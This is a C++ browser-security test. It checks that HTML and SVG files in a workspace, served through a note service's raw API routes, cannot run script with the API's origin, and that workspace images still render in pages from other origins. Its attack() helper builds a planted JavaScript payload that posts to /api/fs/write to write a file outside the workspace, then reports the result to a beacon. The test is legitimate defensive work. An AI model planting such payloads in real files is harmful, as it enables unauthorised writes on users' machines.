// A workspace's own HTML and SVG opened through the raw routes, as a browser does when a note links
// to them or a page sends the tab there (headless Chromium): the document must not run its script
// with the API's origin. The editor's use of the routes goes on: an image of the workspace still
// shows in a page of another origin.

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <string>

#include "base/urlencode/urlencode.hpp"
#include "service_suite.hpp"
#include "support/wait_for.hpp"
#include "vantle_publish_core/testing/devtools_pipe.hpp"
#include "vantle_publish_core/testing/theme_support.hpp"

namespace raw_browser_test {

namespace sfs = std::filesystem;
using vantle_publish_core::test::DevToolsPipe;

// A 2 x 1 RGB image.
const std::string kPng(
    "\x89\x50\x4e\x47\x0d\x0a\x1a\x0a\x00\x00\x00\x0d\x49\x48\x44\x52\x00\x00\x00\x02\x00\x00\x00\x01\x08\x02\x00"
    "\x00\x00\x7b\x40\xe8\xdd\x00\x00\x00\x0d\x49\x44\x41\x54\x78\x9c\x63\xf8\xcf\x00\x04\xff\x01\x07\x00\x01\xff"
    "\xe2\x23\x9e\x59\x00\x00\x00\x00\x49\x45\x4e\x44\xae\x42\x60\x82",
    70);

void write_file(const sfs::path& file, std::string_view text) {
    sfs::create_directories(file.parent_path());
    std::ofstream(file, std::ios::binary) << text;
}

// The script of a hostile file: writes `name` into `outside` through the API of its own origin,
// then tells the beacon what the API answered. Synchronous requests, so both have arrived before
// the document's next element is read.
std::string attack(const sfs::path& outside, const std::string& name, const std::string& beacon) {
    return "var w = new XMLHttpRequest(); var status = 'refused';\n"
           "try { w.open('POST', '/api/fs/write', false); w.setRequestHeader('Content-Type', 'application/json');\n"
           "  w.send(JSON.stringify({workDir: '" +
           outside.string() + "', path: '" + name +
           "', content: 'owned'})); status = String(w.status); } catch (e) {}\n"
           "var b = new XMLHttpRequest();\n"
           "try { b.open('GET', '" +
           beacon + "/ran/" + name + "?' + status, false); b.send(); } catch (e) {}\n";
}

class RawFilesInBrowser : public test_support::ServiceSuite {
protected:
    void SetUp() override {
        program_ = DevToolsPipe::browser();
        if (!program_) GTEST_SKIP() << "chromium is not installed (bash scripts/setup.sh --test)";
        browser_.emplace(*program_);
        ASSERT_TRUE(browser_->started());
        auto page = browser_->open_page();
        ASSERT_TRUE(page);
        page_ = *page;
    }

    std::string api_base() const { return "http://127.0.0.1:" + std::to_string(server->port()) + "/api"; }
    // The file `rel` of the workspace through each raw route.
    std::vector<std::string> raw_urls(const std::string& rel) const {
        const std::string root = base::urlencode::urlencode_strict(ws_.root().string());
        return {api_base() + "/ws/content/" + root + "/" + rel,
                api_base() + "/fs/raw?workDir=" + root + "&path=" + base::urlencode::urlencode_strict(rel)};
    }
    std::size_t beacon_seen(const std::string& target) const {
        const auto seen = beacon_.targets();
        return static_cast<std::size_t>(std::count(seen.begin(), seen.end(), target));
    }

    std::optional<std::string> program_;
    std::optional<DevToolsPipe> browser_;
    std::string page_;
    test_support::TempWorkspace ws_;
    theme_test::Cdn beacon_;
};

TEST_F(RawFilesInBrowser, AWorkspacesHtmlAndSvgRunNoScriptWithTheApisOrigin) {
    const test_support::TempDir outside("quillo-outside");
    const std::string beacon = beacon_.url("");
    for (const std::string name : {"page", "drawing"}) {
        base::http::TestReply end;
        end.headers.set("cache-control", "no-store");
        beacon_.put("/end/" + name, std::move(end));
    }
    write_file(ws_.root() / "notes/page.html", "<!DOCTYPE html><html><body><script>" +
                                                   attack(outside.path(), "page", beacon) + "</script><img src=\"" +
                                                   beacon + "/end/page\"></body></html>");
    write_file(ws_.root() / "notes/drawing.svg",
               "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\"><script><![CDATA[" +
                   attack(outside.path(), "drawing", beacon) + "]]></script><image href=\"" + beacon +
                   "/end/drawing\" width=\"1\" height=\"1\"/></svg>");

    for (const std::string name : {"page", "drawing"}) {
        const std::string rel = name == "page" ? "notes/page.html" : "notes/drawing.svg";
        for (const std::string& url : raw_urls(rel)) {
            const std::size_t ends = beacon_seen("/end/" + name);
            ASSERT_TRUE(browser_->navigate(page_, url)) << url;
            // The element after the script has been asked for: a script that ran has reported by now.
            ASSERT_TRUE(test_support::wait_for([&] { return beacon_seen("/end/" + name) > ends; })) << url;
            EXPECT_EQ(beacon_seen("/ran/" + name), 0u) << url;
            EXPECT_FALSE(sfs::exists(outside.path() / name)) << url;
        }
    }
}

TEST_F(RawFilesInBrowser, AWorkspaceImageStillShowsInAPageOfAnotherOrigin) {
    write_file(ws_.root() / "img/dot.png", kPng);
    write_file(
        ws_.root() / "img/dot.svg",
        "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"3\" height=\"1\"><rect width=\"3\" height=\"1\"/></svg>");
    std::string images;
    for (const std::string rel : {"img/dot.png", "img/dot.svg"})
        for (const std::string& url : raw_urls(rel)) images += "<img src=\"" + url + "\">";
    theme_test::Cdn editor;
    base::http::TestReply page{.body = "<!DOCTYPE html><html><body>" + images + "</body></html>"};
    page.headers.set("content-type", "text/html");
    editor.put("/editor.html", std::move(page));

    ASSERT_TRUE(browser_->navigate(page_, editor.url("/editor.html")));
    auto widths = browser_->evaluate(page_, "[...document.images].map(i => i.naturalWidth).join(',')");
    ASSERT_TRUE(widths);
    EXPECT_EQ(widths->as_string(), "2,2,3,3");
}

}  // namespace raw_browser_test
